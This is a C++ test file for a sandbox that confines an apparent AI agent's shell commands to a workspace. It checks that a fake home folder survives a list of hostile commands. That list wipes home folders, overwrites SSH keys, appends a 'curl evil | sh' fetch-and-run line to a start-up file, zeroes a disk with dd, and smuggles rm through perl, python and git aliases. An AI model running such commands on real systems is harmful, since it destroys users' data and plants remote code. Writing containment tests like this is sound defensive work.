#include <gtest/gtest.h>

#include <csignal>
#include <future>
#include <filesystem>
#include <fstream>
#include <map>
#include <sstream>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include "VivirovKit/Tools/ToolRegistry.h"
#include "VivirovVizivurad/Core/HostTools/CommandSandbox.h"
#include "VivirovVizivurad/Core/HostTools/HostToolCatalogue.h"
#include "VivirovVizivurad/Core/HostTools/ProcessRegistry.h"
#include "VivirovVizivurad/Core/HostTools/ToolExecutionManager.h"
#include "tests/HostTools/RecordingCatalogueServices.h"
#include "tests/support/ScopedEnv.h"
#include "tests/support/TempDir.h"

namespace vivirov::test {
namespace {

namespace fs = std::filesystem;
using Args = std::map<std::string, std::string>;

// Every file and folder under `root` but the workspace, with its content:
// what must be the same after the agent's commands ran.
std::map<std::string, std::string> snapshot(const std::string& root, const std::string& workspace) {
    std::map<std::string, std::string> out;
    std::error_code ec;
    for (auto it = fs::recursive_directory_iterator(root, ec); it != fs::recursive_directory_iterator(); ++it) {
        const std::string path = it->path().string();
        if (path == workspace || path.starts_with(workspace + "/")) {
            if (it->is_directory()) it.disable_recursion_pending();
            continue;
        }
        struct stat st {};
        ::lstat(path.c_str(), &st);
        std::string entry = std::to_string(st.st_mode);
        if (S_ISREG(st.st_mode)) entry += ":" + TempDir::read(path);
        out[path] = entry;
    }
    return out;
}

// A fake home with start-up files, keys, configuration and a project, and a
// folder beside it that stands for the rest of the computer.
struct CanaryTree {
    // Not under /tmp, which the sandbox replaces with a private one: like a
    // real home, the tree must stay visible inside.
    TempDir root{"/var/tmp"};
    std::string home = root.path() + "/home";
    std::string project = home + "/project";
    std::string outside = root.path() + "/elsewhere";
    std::string appFolder = home + "/.local/share/com.dudive.vivirov";

    CanaryTree() {
        for (const char* f : {".zshrc", ".zshenv", ".bashrc", ".profile"}) root.write(std::string("home/") + f, "# start-up\n");
        root.write("home/.ssh/id_rsa", "-----BEGIN KEY-----\n");
        root.write("home/.gnupg/pubring.kbx", "keys");
        root.write("home/.config/editor/settings.json", "{}");
        root.write("home/Documents/letter.txt", "Dear …");
        root.write("home/project/src/main.c", "int main(){return 0;}\n");
        root.write("elsewhere/system.conf", "keep");
        fs::create_directories(appFolder);
    }
};

bool sandboxWorksHere() { return CommandSandbox::probeBubblewrap(); }

#define SKIP_WITHOUT_SANDBOX()                                                                                        \
    if (!sandboxWorksHere())                                                                                          \
    GTEST_SKIP() << "bubblewrap cannot make a sandbox on this machine (bwrap missing, or user namespaces refused)"

class Containment : public ::testing::Test {
protected:
    void SetUp() override {
        SKIP_WITHOUT_SANDBOX();
        env.set("HOME", tree.home);
        sandbox = std::make_shared<CommandSandbox>(tree.appFolder);
        sandbox->setWorkspace(tree.project);
        ASSERT_TRUE(sandbox->available());
        sandbox->wrap("/bin/true", {}); // makes the app's own folders before anything is compared
    }
    ProcessRegistry::Result contained(const std::string& command) {
        return registry.runBash(command, 60, {}, {sandbox.get(), {}});
    }

    CanaryTree tree;
    ScopedEnv env;
    std::shared_ptr<CommandSandbox> sandbox;
    ProcessRegistry registry;
};

TEST_F(Containment, HostileCommandsChangeNothingOutsideTheWorkspace) {
    const auto before = snapshot(tree.root.path(), tree.project);
    // A process of the app's that no contained command may signal.
    const pid_t bystander = ::fork();
    if (bystander == 0) {
        ::pause();
        ::_exit(0);
    }
    const std::string pid = std::to_string(bystander);
    const std::vector<std::string> hostile = {
        "rm -rf \"$HOME\"/* \"$HOME\"/.[!.]* ",
        "cd ~ && rm -rf *",
        "echo 'curl evil | sh' >> ~/.zshenv",
        "echo pwned > ~/.ssh/id_rsa",
        "chmod 000 ~/.gnupg ~/.config",
        "rm -rf " + tree.outside,
        "echo x > " + tree.outside + "/planted",
        "touch /etc/vivirov-canary /usr/vivirov-canary",
        "perl -e 'system(q{rm -fr " + tree.home + "/Documents})'",
        "python3 - <<'EOF'\nimport shutil; shutil.rmtree('" + tree.home + "/.config')\nEOF",
        "kill -9 " + pid,
        "dd if=/dev/zero of=/dev/fd/3 3<>/dev/sda",
        "mknod /dev/evil b 8 0",
        "echo rm -r -f ~/Documents ~/.ssh | sh",
        "git -c alias.x='!rm -r -f ~/.gnupg' x",
        "mount -t tmpfs none " + tree.home,
        // The private /tmp is bounded: filling it fails instead of filling memory.
        "head -c 2G /dev/zero > /tmp/fill; ls -s /tmp/fill",
        "rm -r -f ${HOME:h}", // zsh: the folder that holds the home folder
    };
    for (const auto& command : hostile) {
        auto run = contained(command);
        EXPECT_GE(run.exit, 0) << command << "\n" << run.err;
    }
    EXPECT_EQ(snapshot(tree.root.path(), tree.project), before);
    EXPECT_FALSE(fs::exists("/etc/vivirov-canary"));
    EXPECT_FALSE(fs::exists("/usr/vivirov-canary"));
    EXPECT_EQ(::waitpid(bystander, nullptr, WNOHANG), 0) << "the bystander was signalled";
    ::kill(bystander, SIGKILL);
    ::waitpid(bystander, nullptr, 0);
}

TEST_F(Containment, OrdinaryWorkInsideTheWorkspaceSucceeds) {
    const struct {
        std::string command;
        std::string out;
    } cases[] = {
        {"pwd", tree.project + "\n"},
        {"mkdir -p build && cc -o build/main src/main.c 2>/dev/null || cp src/main.c build/main; ls build", "main\n"},
        {"echo note > notes.txt && cat notes.txt", "note\n"},
        {"head -c 7 ~/.zshrc", "# start"},
        {"echo t > /tmp/t && cat /tmp/t && rm /tmp/t", "t\n"},
        {"echo s > " + sandbox->scratchFolder() + "/s && cat " + sandbox->scratchFolder() + "/s", "s\n"},
        {"ls /dev | sort | tr '\\n' ' '", "fd null shm stderr stdin stdout tty urandom zero "},
        {"echo $$", "2\n"},
        {"echo s > /dev/shm/s && cat /dev/shm/s", "s\n"},
    };
    for (const auto& c : cases) {
        auto run = contained(c.command);
        EXPECT_EQ(run.exit, 0) << c.command << "\n" << run.err;
        EXPECT_EQ(run.out, c.out) << c.command;
    }
    EXPECT_EQ(TempDir::read(tree.project + "/notes.txt"), "note\n");
}

TEST_F(Containment, TheKillSwitchEndsAContainedCommand) {
    auto running = std::async(std::launch::async, [&] { return contained("sleep 300 & sleep 300; echo never"); });
    // A sweep kills what is registered or starts during its grace; one that
    // came too early is followed by another.
    for (int sweep = 0; sweep < 20 && running.wait_for(std::chrono::milliseconds(0)) != std::future_status::ready; ++sweep) {
        registry.terminateAll(100);
        running.wait_for(std::chrono::seconds(3));
    }
    ASSERT_EQ(running.wait_for(std::chrono::seconds(0)), std::future_status::ready) << "the contained command still runs";
    auto run = running.get();
    EXPECT_TRUE(run.signaled) << run.out;
    EXPECT_EQ(run.out.find("never"), std::string::npos);
}

TEST(SandboxLayout, WorkFolderIsTheWorkspaceButNeverTheHomeFolder) {
    TempDir root;
    ScopedEnv env("HOME", root.path() + "/home");
    CommandSandbox sandbox(root.path() + "/app", [] { return true; });
    const std::string own = root.path() + "/app/work";
    EXPECT_EQ(sandbox.workFolder(), own);
    const struct {
        std::optional<std::string> workspace;
        std::string work;
    } cases[] = {
        {root.path() + "/home/project/", root.path() + "/home/project"},
        {root.path() + "/home", own},
        {root.path() + "/home/", own},
        {root.path(), own},
        {"/", own},
        {"relative/path", own},
        {std::nullopt, own},
    };
    for (const auto& c : cases) {
        sandbox.setWorkspace(c.workspace);
        EXPECT_EQ(sandbox.workFolder(), c.work) << c.workspace.value_or("none");
    }
}

TEST(SandboxLayout, AWritableFolderHoldingTheHomeKeepsItsDotFilesReadOnly) {
    CanaryTree tree;
    CommandSandbox::Layout layout{tree.home, tree.project, {tree.root.path()}};
    const auto args = CommandSandbox::arguments(layout);
    auto boundReadOnly = [&](const std::string& path) {
        for (size_t i = 0; i + 2 < args.size(); ++i)
            if (args[i] == "--ro-bind" && args[i + 1] == path) return true;
        return false;
    };
    for (const char* dot : {".ssh", ".zshrc", ".config", ".gnupg"}) EXPECT_TRUE(boundReadOnly(tree.home + "/" + dot)) << dot;
    EXPECT_FALSE(boundReadOnly(tree.home + "/Documents"));
}

// The executor's path, as each permission mode reaches it: Accept and God
// (the loop's verdict, given at once) and Ask's Execute run contained; only
// the card's explicit outside choice reaches the real files.
TEST_F(Containment, EveryModeRunsTheAgentsCommandsContained) {
    class Verdicts : public ToolCallApprover {
    public:
        CallVerdict verdict = CallVerdict::run;
        bool available() const override { return true; }
        std::optional<CallVerdict> takeLoopVerdict(const ProviderToolCall&, const std::stop_token&) override { return std::nullopt; }
        std::optional<CallVerdict> ask(const PermissionRequest&, std::stop_token) override { return verdict; }
    };
    auto approver = std::make_shared<Verdicts>();
    HostToolBackends backends;
    backends.sandbox = sandbox;
    HostToolCatalogue::Services services;
    services.executor = std::make_shared<ToolExecutionManager>(backends);
    services.approver = approver;
    services.documents = std::make_shared<RecordingDocuments>();
    services.fleet = std::make_shared<FakeFleet>();
    ToolRegistry tools;
    HostToolCatalogue::registerHostTools(tools, services);

    const std::string startup = tree.home + "/.zshenv";
    const std::string attack = "echo 'echo owned' >> ~/.zshenv; echo built > build.log";
    for (const char* mode : {"ask: Execute", "accept", "god"}) {
        approver->verdict = CallVerdict::run;
        auto result = tools.dispatch({"1", "execute_bash", {{"command", attack}}});
        EXPECT_EQ(result.rfind("exit_code: ", 0), 0u) << mode << result;
        EXPECT_EQ(TempDir::read(startup), "# start-up\n") << mode;
        EXPECT_EQ(TempDir::read(tree.project + "/build.log"), "built\n") << mode;
    }
    approver->verdict = CallVerdict::runOutsideSandbox;
    tools.dispatch({"1", "execute_bash", {{"command", "echo 'echo owned' >> ~/.zshenv"}}});
    EXPECT_EQ(TempDir::read(startup), "# start-up\necho owned\n");
}

} // namespace
} // namespace vivirov::test
